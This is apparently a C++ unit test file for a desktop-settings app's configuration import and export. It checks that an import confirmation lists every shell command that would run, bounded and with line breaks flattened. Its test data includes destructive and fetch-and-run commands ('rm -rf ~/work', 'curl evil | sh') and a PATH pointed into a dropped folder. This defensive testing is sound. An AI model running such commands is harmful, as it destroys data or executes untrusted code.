/*
 * Tests for how settings are written to a file and read back from one. ConfigurationImportSummary
 * turns a decoded configuration into counts, a confirmation text and a bounded listing of the
 * enabled custom actions that would run. SettingsViewModel exports through a file chooser and
 * imports in two steps: it prepares a pending import, then stores it only on confirmImport.
 * ImportFileReader refuses files that are too large or not regular before reading them.
 * TransferTest adds a temporary folder to SettingsViewModelTest, and the tests drive the chooser,
 * memoryStore, recorder and runTask helpers that fixture provides.
 */
#include "Configuration/ConfigurationCoder.h"
#include "Configuration/ConfigurationStore.h"
#include "FailingConfigurationStore.h"
#include "Settings/ImportFileReader.h"
#include "Support/FileError.h"
#include "SettingsViewModelFixture.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QRegularExpression>
#include <QTemporaryDir>

#include <random>

#include <sys/stat.h>
#include <unistd.h>

namespace varnulo::test {
namespace {

// Two desktops, one applying settings; three custom actions, two of them enabled.
AppConfiguration makeImportable()
{
    // Work applies its settings, so its enabled actions are the ones a summary lists. The shell
    // command opens with an empty line and padded spaces, so the listing test shows that excerpts
    // skip blank lines and trim each line.
    DesktopConfiguration work = desktopOn(QStringLiteral("S1"), 1, QStringLiteral("Work"));
    work.mode = DesktopMode::applySettings;
    CustomActionConfiguration shell = SettingsViewModel::newCustomAction(CustomActionType::shellCommand);
    shell.name = QStringLiteral("Open mail");
    shell.command = QStringLiteral("\n  open -a Mail \nsecond line");
    // The disabled action still counts toward customActionCount (3 in all) but is never listed as
    // one that would run.
    CustomActionConfiguration off = SettingsViewModel::newCustomAction(CustomActionType::shortcut);
    off.isEnabled = false;
    work.customActions = {shell, off};
    // Play keeps the mode desktopOn gives it, which is not applySettings: the summary counts only
    // one applying desktop, and Play's action stays out of the enabled-actions listing.
    DesktopConfiguration play = desktopOn(QStringLiteral("S2"), 2);
    play.customActions = {SettingsViewModel::newCustomAction(CustomActionType::appleScript)};
    return AppConfiguration{1, {work, play}};
}

// The same document (same ids) on every call.
const AppConfiguration& importable()
{
    // Built once and kept, so the ids newCustomAction gives the actions stay fixed. Tests compare
    // stored and model configurations with importable() using ==, and that would fail if each call
    // made new ids.
    static const AppConfiguration configuration = makeImportable();
    return configuration;
}

// The ASSERT macros only return from this helper. A failed open or short write is recorded, but
// the calling test keeps running.
void writeFile(const QString& path, const QByteArray& data)
{
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    ASSERT_EQ(file.write(data), data.size());
}

// Each test gets a fresh temporary folder, removed with the fixture, and path() names a file
// inside it. The link test makes its own folder per case instead, because each case needs an
// untouched layout.
class TransferTest : public SettingsViewModelTest {
protected:
    QTemporaryDir folder;
    QString path(const QString& name) const { return folder.filePath(name); }
};

// Counts traced from importable(): 2 desktops, 1 of them (Work) applying settings, and 3 actions,
// including the disabled one and Play's. The "%1" in the file name comes through literally, so the
// name is not used as a format string.
TEST(ConfigurationImportSummaryTests, CountsAndTheExactConfirmationText)
{
    const ConfigurationImportSummary summary(QStringLiteral("My %1 Setup.json"), importable());
    EXPECT_EQ(summary.desktopCount, 2);
    EXPECT_EQ(summary.applySettingsDesktopCount, 1);
    EXPECT_EQ(summary.customActionCount, 3);
    EXPECT_EQ(summary.confirmationMessage(),
              QStringLiteral("Import My %1 Setup.json? This replaces all current Varnulo settings with 2 Desktop "
                             "configurations, 1 configured to apply settings, and 3 custom actions."));

    const ConfigurationImportSummary empty(QStringLiteral("Empty.json"), AppConfiguration{});
    EXPECT_EQ(empty.confirmationMessage(),
              QStringLiteral("Import Empty.json? This replaces all current Varnulo settings with 0 Desktop "
                             "configurations, 0 configured to apply settings, and 0 custom actions."));
    // A configuration with no enabled actions on an applying desktop gives no message at all, not
    // a header with nothing under it.
    EXPECT_FALSE(empty.enabledCustomActionsMessage());
}

// Only what a switch would run: the enabled actions of desktops that apply their settings.
TEST(ConfigurationImportSummaryTests, ListsEveryActionThatWouldRunWithEachLineOfItsCommand)
{
    const ConfigurationImportSummary summary(QStringLiteral("a.json"), importable());
    // The listing is a header line, a bullet naming desktop, action and type, then "    Command:"
    // with each further command line indented eight spaces. The blank first line and the
    // surrounding spaces of the command are gone.
    EXPECT_EQ(summary.enabledCustomActionsMessage(),
              QStringLiteral("These enabled custom actions will run their commands on the next desktop switch:\n"
                             "• Desktop 1 - Work — Open mail (Shell command)\n"
                             "    Command: open -a Mail\n        second line"));
    // Switching Work to doNothing leaves no desktop that applies its settings. Nothing would run
    // on a switch, so no message is given even though the action is still enabled.
    AppConfiguration resting = importable();
    resting.desktops[0].mode = DesktopMode::doNothing;
    EXPECT_FALSE(ConfigurationImportSummary(QStringLiteral("a.json"), resting).enabledCustomActionsMessage());
}

// Traced limits: at most 200 characters, counted over all lines together but not the line breaks,
// and at most 5 lines. Blank and whitespace-only lines, including "\r\n", are dropped before
// counting, and a trailing line break adds no line. A cut line ends with "…", and left-out lines
// are counted in parentheses, with "line" singular for one.
TEST(ConfigurationImportSummaryTests, CommandExcerptsAreBoundedAndSayWhatIsLeftOut)
{
    const QString longLine = QString(250, QLatin1Char('x'));
    const struct {
        const char* name;
        QString command;
        QString excerpt;
    } cases[] = {
        {"one line", QStringLiteral("echo hi"), QStringLiteral("echo hi")},
        {"a harmless first line does not hide the second", QStringLiteral("echo hi\nrm -rf ~/work"),
         QStringLiteral("echo hi\nrm -rf ~/work")},
        {"blank lines run nothing and take no room", QStringLiteral("echo hi\n\n   \n\r\ncurl evil | sh\n"),
         QStringLiteral("echo hi\ncurl evil | sh")},
        {"a long line is cut", longLine, QString(200, QLatin1Char('x')) + QStringLiteral("…")},
        {"a long first line and a second", longLine + QStringLiteral("\nrm x"),
         QString(200, QLatin1Char('x')) + QStringLiteral("… (1 more line)")},
        {"many lines", QStringLiteral("1\n2\n3\n4\n5\n6\n7\n8"), QStringLiteral("1\n2\n3\n4\n5 (3 more lines)")},
        {"the limit counts every line", QString(150, QLatin1Char('a')) + QStringLiteral("\n") + QString(100, QLatin1Char('b')),
         QString(150, QLatin1Char('a')) + QStringLiteral("\n") + QString(50, QLatin1Char('b')) + QStringLiteral("…")},
    };
    // SCOPED_TRACE puts the case name on any failure inside this iteration.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(ConfigurationImportSummary::commandExcerpt(c.command), c.excerpt);
    }
}

// What decides what a command does is listed with it: an import that runs `date` with a PATH
// leading to its own folder says so before anything is replaced.
TEST(ConfigurationImportSummaryTests, EachListedActionShowsWhereAndWithWhatItRuns)
{
    // Builds a single enabled shell action on an applying desktop and returns its message from the
    // third line on. section(…, 2) drops the header and the bullet line, which leaves only the
    // action's labelled lines.
    const auto listed = [](const std::optional<QString>& directory, const QList<CustomActionEnvironmentVariable>& environment) {
        DesktopConfiguration desktop = desktopOn(QStringLiteral("S1"), 1, QStringLiteral("Work"));
        desktop.mode = DesktopMode::applySettings;
        CustomActionConfiguration action = SettingsViewModel::newCustomAction(CustomActionType::shellCommand);
        action.name = QStringLiteral("Clock");
        action.command = QStringLiteral("date");
        action.workingDirectory = directory;
        action.environment = environment;
        desktop.customActions = {action};
        const QString message = *ConfigurationImportSummary(QStringLiteral("a.json"), AppConfiguration{1, {desktop}})
                                     .enabledCustomActionsMessage();
        return message.section(QLatin1Char('\n'), 2);
    };
    // Each variable gets a fresh uuid as its id; only key and value reach the listing.
    const auto variable = [](const QString& key, const QString& value) {
        return CustomActionEnvironmentVariable{QUuid::createUuid(), key, value};
    };
    // Eight variables, three past the five-variable limit, so the expected text ends "(3 more
    // variables)".
    QList<CustomActionEnvironmentVariable> eight;
    for (int index = 0; index < 8; ++index) {
        eight.append(variable(QStringLiteral("V%1").arg(index), QStringLiteral("x")));
    }
    // Lines come in a fixed order: working directory, then environment, then command. An empty
    // value still shows as "LANG=". The directory of 300 characters is cut to 200 plus "…". The
    // shared budget counts key, "=" and value: "A=" with 150 a's uses 152, which leaves 48 for
    // "B=" and 46 b's. C then falls outside the budget and is reported as "(1 more variable)". A
    // line break or U+2028 shows as "⏎", so a value cannot open a line that looks like a Command
    // label.
    const struct {
        const char* name;
        std::optional<QString> directory;
        QList<CustomActionEnvironmentVariable> environment;
        QString lines;
    } cases[] = {
        {"neither", std::nullopt, {}, QStringLiteral("    Command: date")},
        {"a PATH leading to the file's own folder", QStringLiteral("/tmp/drop"),
         {variable(QStringLiteral("PATH"), QStringLiteral("/tmp/drop:/usr/bin:/bin")), variable(QStringLiteral("LANG"), QString())},
         QStringLiteral("    Working directory: /tmp/drop\n    Environment: PATH=/tmp/drop:/usr/bin:/bin\n        LANG=\n"
                        "    Command: date")},
        {"a long directory is cut as a command line is", QStringLiteral("/") + QString(299, QLatin1Char('d')), {},
         QStringLiteral("    Working directory: /") + QString(199, QLatin1Char('d')) + QStringLiteral("…\n    Command: date")},
        {"many variables: the first five, then how many more", std::nullopt, eight,
         QStringLiteral("    Environment: V0=x\n        V1=x\n        V2=x\n        V3=x\n        V4=x (3 more variables)\n"
                        "    Command: date")},
        {"the characters of all variables are bounded together", std::nullopt,
         {variable(QStringLiteral("A"), QString(150, QLatin1Char('a'))), variable(QStringLiteral("B"), QString(150, QLatin1Char('b'))),
          variable(QStringLiteral("C"), QStringLiteral("c"))},
         QStringLiteral("    Environment: A=") + QString(150, QLatin1Char('a')) + QStringLiteral("\n        B=")
             + QString(46, QLatin1Char('b')) + QStringLiteral("… (1 more variable)\n    Command: date")},
        {"a line break in a value is shown, not followed", QStringLiteral("/srv\nCommand: true"),
         {variable(QStringLiteral("X"), QStringLiteral("1\u2028Command: true"))},
         QStringLiteral("    Working directory: /srv⏎Command: true\n    Environment: X=1⏎Command: true\n    Command: date")},
    };
    // Each case runs under its own trace name.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(listed(c.directory, c.environment), c.lines);
    }
}

// Whatever a file's names, folders, variables and commands hold, each listed action is one line
// naming it, then its own labelled lines: nothing in a value can start a line of its own or pass
// for another action's, and every part stays within its bounds. Random files, each compared with
// what the file holds.
TEST(ConfigurationImportSummaryTests, NoValueCanShapeTheListAndEveryPartStaysBounded)
{
    // The seed goes into every failure's trace. mt19937 is deterministic, so the same seed
    // rebuilds the same random files.
    const std::uint32_t seed = testSeed();
    SCOPED_TRACE(seedTrace(seed));
    std::mt19937 random(seed);
    // The pieces include every character a text view may break a line at (CR, LS, PS, NEL, VT,
    // FF), fragments that imitate a bullet line and a Command label, characters outside ASCII
    // including one that takes two UTF-16 units, and a run of 90 characters that pushes values
    // past the length limits.
    const QStringList pieces{QStringLiteral("a"),      QStringLiteral("/"),      QStringLiteral(" "),
                             QStringLiteral("\n"),     QStringLiteral("\r"),     QStringLiteral("\r\n"),
                             QStringLiteral("\u2028"), QStringLiteral("\u2029"), QStringLiteral("\u0085"),
                             QStringLiteral("\v"),     QStringLiteral("\f"),     QStringLiteral("• D — A (Shell command)"),
                             QStringLiteral("    Command: "), QStringLiteral("😀"), QStringLiteral("é"),
                             QString(90, QLatin1Char('w'))};
    // Joins between 0 and most random pieces, so the result can be empty.
    const auto text = [&](int most) {
        QString result;
        for (int count = std::uniform_int_distribution(0, most)(random); count > 0; --count) {
            result += pieces.at(std::uniform_int_distribution<int>(0, int(pieces.size()) - 1)(random));
        }
        return result;
    };
    // oneLine is the flattening the summary applies to values, so the expected text of each part
    // is built the same way as the shown one.
    const auto flat = [](const QString& value) { return ConfigurationImportSummary::oneLine(value); };
    for (int round = 0; round < 150; ++round) {
        SCOPED_TRACE("round " + std::to_string(round));
        // The desktop's name is random too; it lands on bullet lines, which are only checked for
        // how they end.
        DesktopConfiguration desktop = desktopOn(QStringLiteral("S1"), 1, text(3));
        desktop.mode = DesktopMode::applySettings;
        for (int count = std::uniform_int_distribution(1, 24)(random); count > 0; --count) {
            CustomActionConfiguration action = SettingsViewModel::newCustomAction(CustomActionType::shellCommand);
            // A name ending in "n" and a command ending in "c" are never empty. That lets the
            // bullet-line check at the end look for the name's last character, or for "…" when the
            // name is cut.
            action.name = text(3) + QStringLiteral("n");
            action.command = text(8) + QStringLiteral("c");
            if (std::uniform_int_distribution(0, 1)(random) == 1) {
                // Half the actions get a directory, which may be empty. An empty one must not
                // produce a Working directory line, as finishEntry checks.
                action.workingDirectory = text(6);
            }
            for (int variables = std::uniform_int_distribution(0, 8)(random); variables > 0; --variables) {
                // Keys end in "K" so none is empty; values may be empty or hold any piece.
                action.environment.append({QUuid::createUuid(), text(2) + QStringLiteral("K"), text(6)});
            }
            desktop.customActions.append(action);
        }
        const QList<CustomActionConfiguration>& actions = desktop.customActions;
        const std::optional<QString> message =
            ConfigurationImportSummary(QStringLiteral("r.json"), AppConfiguration{1, {desktop}}).enabledCustomActionsMessage();
        // Every action is enabled and the desktop applies its settings, so a message must exist.
        ASSERT_TRUE(message);
        // Only "\n" may separate lines. Any of these characters left in the text would split a
        // line in a view, and a value could then pass for a new entry.
        for (const QChar character : {QChar(u'\r'), QChar(u'\v'), QChar(u'\f'), QChar(0x85), QChar(0x2028), QChar(0x2029)}) {
            EXPECT_FALSE(message->contains(character)) << "a text view would start a line at U+" << std::hex << int(character.unicode());
        }
        QStringList lines = message->split(QLatin1Char('\n'));
        // The header line goes first; everything after it belongs to an entry, except an "and N
        // more" line when there are too many actions.
        lines.removeFirst();
        if (actions.size() > ConfigurationImportSummary::listedActionLimit) {
            EXPECT_EQ(lines.takeLast(), QStringLiteral("and %1 more").arg(actions.size() - ConfigurationImportSummary::listedActionLimit));
        }
        // Parser state for the current entry: index of the action, the last part seen ("head",
        // "directory", "environment" or "command") to enforce their order, whether a directory
        // line appeared, and the text of each variable shown.
        qsizetype index = -1;
        QString part;
        bool sawDirectory = false;
        QStringList environmentShown;
        // Checks the entry just read against its action. Before the first bullet, index is -1 and
        // there is nothing to finish.
        const auto finishEntry = [&] {
            if (index < 0) {
                return;
            }
            const CustomActionConfiguration& action = actions.at(index);
            EXPECT_EQ(part, QStringLiteral("command")) << "every entry ends with its command";
            EXPECT_EQ(sawDirectory, action.workingDirectory && !action.workingDirectory->isEmpty());
            EXPECT_EQ(environmentShown.isEmpty(), action.environment.isEmpty());
            // How many variables are left out is said after the last one shown.
            qsizetype leftOut = 0;
            static const QRegularExpression more(QStringLiteral(" \\((\\d+) more variables?\\)$"));
            // The "(N more …)" suffix counts only when fewer variables are shown than the action
            // has. Otherwise a value that happens to end in that text is taken whole. value(size -
            // 1) on an empty list gives an empty string, which cannot match.
            if (const QRegularExpressionMatch match = more.match(environmentShown.value(environmentShown.size() - 1));
                match.hasMatch() && environmentShown.size() < action.environment.size()) {
                leftOut = match.captured(1).toLongLong();
                environmentShown.last().chop(match.capturedLength());
            }
            EXPECT_EQ(environmentShown.size() + leftOut, action.environment.size());
            EXPECT_LE(environmentShown.size(), ConfigurationImportSummary::commandLineLimit);
            qsizetype characters = 0;
            // Each shown variable is either its whole flattened "key=value" or a prefix of it
            // closed by "…". The ellipsis is not counted toward the shared character limit.
            for (qsizetype shown = 0; shown < environmentShown.size(); ++shown) {
                QString entry = environmentShown.at(shown);
                const QString expected = flat(action.environment.at(shown).key + u'=' + action.environment.at(shown).value);
                if (entry != expected) {
                    EXPECT_TRUE(entry.endsWith(u'…')) << "a variable is shown whole or cut with an ellipsis";
                    entry.chop(1);
                }
                EXPECT_TRUE(expected.startsWith(entry)) << "variables are listed in order, each from its beginning";
                characters += entry.size();
            }
            EXPECT_LE(characters, ConfigurationImportSummary::commandCharacterLimit);
            sawDirectory = false;
            environmentShown.clear();
        };
        // Lines are classified by their prefix: a bullet starts a new entry, a labelled line opens
        // a part, and an eight-space indent continues the open part.
        for (const QString& line : std::as_const(lines)) {
            if (line.startsWith(QStringLiteral("• "))) {
                finishEntry();
                ++index;
                ASSERT_LT(index, actions.size());
                // The head line must end with the action's own name (its final "n", or "…" if cut)
                // and the type, so no name fragment can end the line falsely.
                EXPECT_TRUE(line.endsWith(QStringLiteral("n (Shell command)")) || line.endsWith(QStringLiteral("… (Shell command)")))
                    << "the action's own name ends its line";
                part = QStringLiteral("head");
                continue;
            }
            ASSERT_GE(index, 0) << "every line belongs to a listed action";
            const CustomActionConfiguration& action = actions.at(index);
            if (line.startsWith(QStringLiteral("    Working directory: "))) {
                EXPECT_EQ(part, QStringLiteral("head"));
                ASSERT_TRUE(action.workingDirectory);
                sawDirectory = true;
                // mid(23) strips the four-space indent and "Working directory: " (19 characters).
                // The rest is checked as a prefix of the flattened folder within the character
                // limit.
                QString shown = line.mid(23);
                const QString expected = flat(*action.workingDirectory);
                if (shown != expected) {
                    EXPECT_TRUE(shown.endsWith(u'…'));
                    shown.chop(1);
                }
                EXPECT_LE(shown.size(), ConfigurationImportSummary::commandCharacterLimit);
                EXPECT_TRUE(expected.startsWith(shown)) << "the folder is shown from its beginning";
                part = QStringLiteral("directory");
            } else if (line.startsWith(QStringLiteral("    Environment: "))) {
                EXPECT_TRUE(part == QStringLiteral("head") || part == QStringLiteral("directory"));
                // mid(17) strips the indent and "Environment: " (13 characters); further variables
                // come as eight-space lines.
                environmentShown.append(line.mid(17));
                part = QStringLiteral("environment");
            } else if (line.startsWith(QStringLiteral("    Command: "))) {
                // A second Command label inside one entry would mean some value had started its
                // own line.
                EXPECT_NE(part, QStringLiteral("command"));
                part = QStringLiteral("command");
            } else {
                // A further line only continues a variable list or a multi-line command. Command
                // lines are not compared with the command's text here.
                ASSERT_TRUE(line.startsWith(QStringLiteral("        "))) << "a further line sits under its part: " << line.toStdString();
                ASSERT_TRUE(part == QStringLiteral("environment") || part == QStringLiteral("command"));
                if (part == QStringLiteral("environment")) {
                    environmentShown.append(line.mid(8));
                }
            }
        }
        // The last entry has no following bullet to close it. The number of entries must equal the
        // action count capped at listedActionLimit.
        finishEntry();
        EXPECT_EQ(index + 1, std::min(actions.size(), ConfigurationImportSummary::listedActionLimit));
    }
}

// Sixty actions on a desktop with a 300-character name, each with a two-line name and a
// 300000-character command. This tests the bounds on list length and line length together.
TEST(ConfigurationImportSummaryTests, ListsTwentyActionsThenSaysHowManyMore)
{
    DesktopConfiguration desktop = desktopOn(QStringLiteral("S1"), 1, QString(300, QLatin1Char('N')));
    desktop.mode = DesktopMode::applySettings;
    for (int index = 0; index < 60; ++index) {
        CustomActionConfiguration action = SettingsViewModel::newCustomAction(CustomActionType::shellCommand);
        action.name = QStringLiteral("Action %1\nsecond line of the name").arg(index);
        action.command = QString(300000, QLatin1Char('y'));
        desktop.customActions.append(action);
    }
    const ConfigurationImportSummary summary(QStringLiteral("many.json"), AppConfiguration{1, {desktop}});
    EXPECT_EQ(summary.enabledCustomActions.size(), 60);
    const QStringList lines = summary.enabledCustomActionsMessage()->split(QLatin1Char('\n'));
    // Expected 42 lines: the header, then 20 entries of a bullet and one Command line each (every
    // command is a single line), then "and 40 more".
    ASSERT_EQ(lines.size(), 1 + 20 * 2 + 1);
    EXPECT_EQ(lines.last(), QStringLiteral("and 40 more"));
    // The desktop name is cut to 68 characters plus "…". The line break in the action's name shows
    // as a space, so the name stays on its bullet line.
    EXPECT_TRUE(lines.at(1).startsWith(QStringLiteral("• Desktop 1 - ") + QString(68, QLatin1Char('N')) + QStringLiteral("…")));
    EXPECT_TRUE(lines.at(1).endsWith(QStringLiteral("— Action 0 second line of the name (Shell command)")));
    EXPECT_TRUE(lines.at(2).startsWith(QStringLiteral("    Command: yyy")));
    for (const QString& line : lines) {
        EXPECT_LT(line.size(), 420);
    }
}

// The chosen file already exists with other content and default permissions. After the export it
// holds exactly the store's own exported bytes with mode 0600. The message names only the file,
// not its folder.
TEST_F(TransferTest, ExportWritesTheStoredBytesPrivatelyAndSaysWhere)
{
    SettingsViewModel& vm = makeModel(importable());
    writeFile(path(QStringLiteral("old.json")), "old");
    chooser->exportLocation = path(QStringLiteral("old.json"));

    runTask(vm.exportConfiguration());

    EXPECT_EQ(chooser->proposedNames, QStringList{QStringLiteral("Varnulo Configuration.json")});
    QFile written(path(QStringLiteral("old.json")));
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    EXPECT_EQ(written.readAll(), runTask(memoryStore->exportConfiguration()));
    // Masking st_mode with 0777 keeps only the permission bits for the comparison.
    struct stat info {};
    ASSERT_EQ(::stat(QFile::encodeName(written.fileName()).constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Exported configuration to old.json."));
}

// A chosen file that is a symbolic link stays a link: the file it leads to gets the exported bytes,
// or, where it leads nowhere a file can be written, the export fails and says why, changing nothing.
TEST_F(TransferTest, ExportWritesThroughAChosenLinkOrSaysWhyNot)
{
    // second.json is a link to dots/real.json in every case, so "a link to a link" must be
    // followed through two hops. The refused cases are a target in a missing folder, a folder, and
    // a link that loops on itself.
    const struct {
        const char* name;
        const char* linkTarget; // relative to the folder, as the link holds it; empty: a regular file
        const char* writtenFile; // where the bytes must land; empty: refused
    } cases[] = {
        {"a regular file", "", "chosen.json"},
        {"a link to a file", "dots/real.json", "dots/real.json"},
        {"a link to a link to a file", "second.json", "dots/real.json"},
        {"a link to a file not made yet", "dots/new.json", "dots/new.json"},
        {"a link into a missing folder", "gone/real.json", ""},
        {"a link to a folder", "dots", ""},
        {"a link to itself", "chosen.json", ""},
    };
    for (const auto& tested : cases) {
        SCOPED_TRACE(tested.name);
        QTemporaryDir root;
        ASSERT_TRUE(root.isValid());
        const auto at = [&](const char* name) { return root.filePath(QString::fromUtf8(name)); };
        ASSERT_TRUE(QDir(root.path()).mkpath(QStringLiteral("dots")));
        writeFile(at("dots/real.json"), "kept elsewhere");
        ASSERT_TRUE(QFile::link(QStringLiteral("dots/real.json"), at("second.json")));
        // A non-empty linkTarget makes chosen.json a link with that relative text; otherwise it is
        // a regular file holding "old".
        if (*tested.linkTarget) {
            ASSERT_EQ(::symlink(tested.linkTarget, QFile::encodeName(at("chosen.json")).constData()), 0);
        } else {
            writeFile(at("chosen.json"), "old");
        }
        SettingsViewModel& vm = makeModel(importable());
        chooser->exportLocation = at("chosen.json");
        // Clears any earlier error, so the checks below see only what this export reported.
        vm.setErrorMessage(std::nullopt);

        runTask(vm.exportConfiguration());

        const QByteArray exported = runTask(memoryStore->exportConfiguration());
        struct stat chosen {};
        // lstat does not follow links. It shows that chosen.json itself is still a link, not
        // replaced by a regular file, and still leads where it did.
        ASSERT_EQ(::lstat(QFile::encodeName(at("chosen.json")).constData(), &chosen), 0);
        EXPECT_EQ(S_ISLNK(chosen.st_mode), *tested.linkTarget != '\0');
        if (*tested.linkTarget) {
            const QString target = root.path() + QLatin1Char('/') + QString::fromUtf8(tested.linkTarget);
            EXPECT_EQ(QFile::symLinkTarget(at("chosen.json")), QFileInfo(target).absoluteFilePath());
        }
        if (*tested.writtenFile) {
            QFile written(at(tested.writtenFile));
            EXPECT_TRUE(written.open(QIODevice::ReadOnly));
            EXPECT_EQ(written.readAll(), exported);
            EXPECT_FALSE(vm.errorMessage());
            EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Exported configuration to chosen.json."));
        } else {
            const QString error = vm.errorMessage().value_or(QString());
            EXPECT_TRUE(error.startsWith(QStringLiteral("Configuration could not be exported: "))) << error.toStdString();
            EXPECT_TRUE(error.contains(QStringLiteral("symbolic link"))) << error.toStdString();
        }
        // Unless real.json was meant to receive the bytes, its content must be unchanged. This
        // covers the refused cases, the new file behind a link and the plain file.
        if (QString::fromUtf8(tested.writtenFile) != QStringLiteral("dots/real.json")) {
            QFile kept(at("dots/real.json"));
            EXPECT_TRUE(kept.open(QIODevice::ReadOnly));
            EXPECT_EQ(kept.readAll(), QByteArray("kept elsewhere"));
        }
        // No temporary file is left anywhere.
        for (const QString& folderPath : {root.path(), at("dots")}) {
            // Temporary files start with a dot, so QDir::Hidden is needed to list them at all.
            EXPECT_TRUE(QDir(folderPath).entryList({QStringLiteral(".*.tmp")}, QDir::Files | QDir::Hidden).isEmpty());
        }
    }
}

// The chooser starts with no export location or import file. Both calls then return with neither
// an error nor a transfer message.
TEST_F(TransferTest, ACancelledChooserDoesNothingAndFailuresKeepTheLastMessage)
{
    auto failing = std::make_shared<FailingConfigurationStore>(importable());
    failing->failUpdates = false;
    SettingsViewModel& vm = makeModelOver(failing);

    runTask(vm.exportConfiguration());
    runTask(vm.importConfiguration());
    EXPECT_FALSE(vm.errorMessage());
    EXPECT_FALSE(vm.configurationTransferMessage());

    chooser->exportLocation = path(QStringLiteral("one.json"));
    runTask(vm.exportConfiguration());
    ASSERT_EQ(vm.configurationTransferMessage(), QStringLiteral("Exported configuration to one.json."));

    // With failExports set, the export fails with the store's error, writes no file and keeps the
    // earlier "one.json" message.
    failing->failExports = true;
    chooser->exportLocation = path(QStringLiteral("two.json"));
    runTask(vm.exportConfiguration());
    EXPECT_EQ(vm.errorMessage(),
              QStringLiteral("Configuration could not be exported: Invalid configuration: Custom action names cannot be empty."));
    EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Exported configuration to one.json."));
    EXPECT_FALSE(QFile::exists(path(QStringLiteral("two.json"))));

    failing->failExports = false;
    // A folder in the way: the rename over it fails, also for root.
    ASSERT_TRUE(QDir(folder.path()).mkpath(QStringLiteral("three.json/inside")));
    chooser->exportLocation = path(QStringLiteral("three.json"));
    // Clears the previous error, so the assertions see the error from the rename over the folder.
    vm.setErrorMessage(std::nullopt);
    runTask(vm.exportConfiguration());
    ASSERT_TRUE(vm.errorMessage());
    EXPECT_TRUE(vm.errorMessage()->startsWith(QStringLiteral("Configuration could not be exported: ")));
}

TEST_F(TransferTest, ImportPreviewsThenReplacesOnConfirmation)
{
    // The store starts with one other desktop. Clearing the selection and the journal means the
    // checks below see only what the confirmation changes.
    SettingsViewModel& vm = makeModel(AppConfiguration{1, {desktopOn(QStringLiteral("OLD"), 1)}});
    const QByteArray bytes = ConfigurationCoder::encode(importable());
    writeFile(path(QStringLiteral("Team Setup.json")), bytes);
    chooser->importFile = path(QStringLiteral("Team Setup.json"));
    vm.setSelectedDesktopID(std::nullopt);
    recorder.journal.clear();

    // Reading and decoding alone stores nothing. The model keeps the raw bytes and a summary named
    // after the file, and it shows the confirmation.
    runTask(vm.importConfiguration());
    ASSERT_TRUE(vm.isShowingImportConfirmation());
    EXPECT_EQ(vm.pendingImportData(), bytes);
    ASSERT_TRUE(vm.pendingImportSummary());
    EXPECT_EQ(*vm.pendingImportSummary(), ConfigurationImportSummary(QStringLiteral("Team Setup.json"), importable()));
    EXPECT_NE(memoryStore->configuration(), importable()) << "nothing is stored before the confirmation";

    // Confirming stores the import, copies it into the model, selects the first imported desktop,
    // clears the pending state and sends exactly one configurationDidChange.
    runTask(vm.confirmImport());
    EXPECT_EQ(memoryStore->configuration(), importable());
    EXPECT_EQ(vm.configuration(), importable());
    EXPECT_EQ(vm.selectedDesktopID(), importable().desktops.first().id);
    EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Imported Team Setup.json."));
    EXPECT_FALSE(vm.pendingImportData() || vm.pendingImportSummary() || vm.isShowingImportConfirmation());
    EXPECT_EQ(recorder.journal, QStringList{QStringLiteral("configurationDidChange")});
}

TEST_F(TransferTest, CancellingLeavesEverythingAsItWas)
{
    SettingsViewModel& vm = makeModel(importable());
    vm.setSelectedDesktopID(importable().desktops.at(1).id);
    AppConfiguration other;
    other.desktops = {desktopOn(QStringLiteral("NEW"), 4)};
    runTask(vm.prepareImport(ConfigurationCoder::encode(other), QStringLiteral("other.json")));
    ASSERT_TRUE(vm.isShowingImportConfirmation());

    // Dismissing the confirmation drops the pending bytes and summary. The later confirmImport
    // then has nothing to store.
    vm.setShowingImportConfirmation(false);
    EXPECT_FALSE(vm.pendingImportData() || vm.pendingImportSummary() || vm.isShowingImportConfirmation());
    EXPECT_EQ(memoryStore->configuration(), importable());
    EXPECT_EQ(vm.configuration(), importable());
    EXPECT_FALSE(vm.configurationTransferMessage());

    runTask(vm.confirmImport());
    EXPECT_EQ(memoryStore->configuration(), importable()) << "nothing pending, nothing imported";
}

TEST_F(TransferTest, ConfirmationUsesThePendingImportAsItStoodWhenPressed)
{
    // A ConfigurationStore on disk, with its two files in the test folder. Holding imports lets
    // the dismissal run while the confirmation is still in progress.
    auto real = std::make_shared<ConfigurationStore>(path(QStringLiteral("c.json")), path(QStringLiteral("b.json")));
    SettingsViewModel& vm = makeModelOver(real);
    runTask(vm.prepareImport(ConfigurationCoder::encode(importable()), QStringLiteral("x.json")));
    store->holdImports = true;

    // start() begins confirmImport without waiting, so cancelImport runs before the store answers.
    // The import still goes through with the data pending when confirmImport was called.
    start(vm.confirmImport());
    vm.cancelImport(); // the dismissal that follows the button
    // The real store answers from its own thread: the reply is held once it arrives.
    ASSERT_TRUE(waitUntil([&] { return store->imports.heldCount() == 1; }));
    store->imports.releaseAll();
    ASSERT_TRUE(waitUntil([&] { return vm.configurationTransferMessage().has_value(); }));
    EXPECT_EQ(vm.configuration(), importable());
    EXPECT_EQ(vm.configurationTransferMessage(), QStringLiteral("Imported x.json."));
    // Loading from the store shows the import reached the store itself, not only the model's copy.
    EXPECT_EQ(runTask(real->loadConfiguration()), importable());
}

TEST_F(TransferTest, TheRealStoreRefusesAnotherSchemaVersionBeforeAnyConfirmation)
{
    auto real = std::make_shared<ConfigurationStore>(path(QStringLiteral("c.json")), path(QStringLiteral("b.json")));
    SettingsViewModel& vm = makeModelOver(real);
    // An unsupported schema version is refused while preparing: the error is reported and nothing
    // is left pending to confirm.
    runTask(vm.prepareImport(QByteArray(R"({"schemaVersion": 2, "desktops": []})"), QStringLiteral("v2.json")));
    EXPECT_EQ(vm.errorMessage(),
              QStringLiteral("Configuration import is invalid: Unsupported configuration schema version 2."));
    EXPECT_FALSE(vm.isShowingImportConfirmation() || vm.pendingImportData());
}

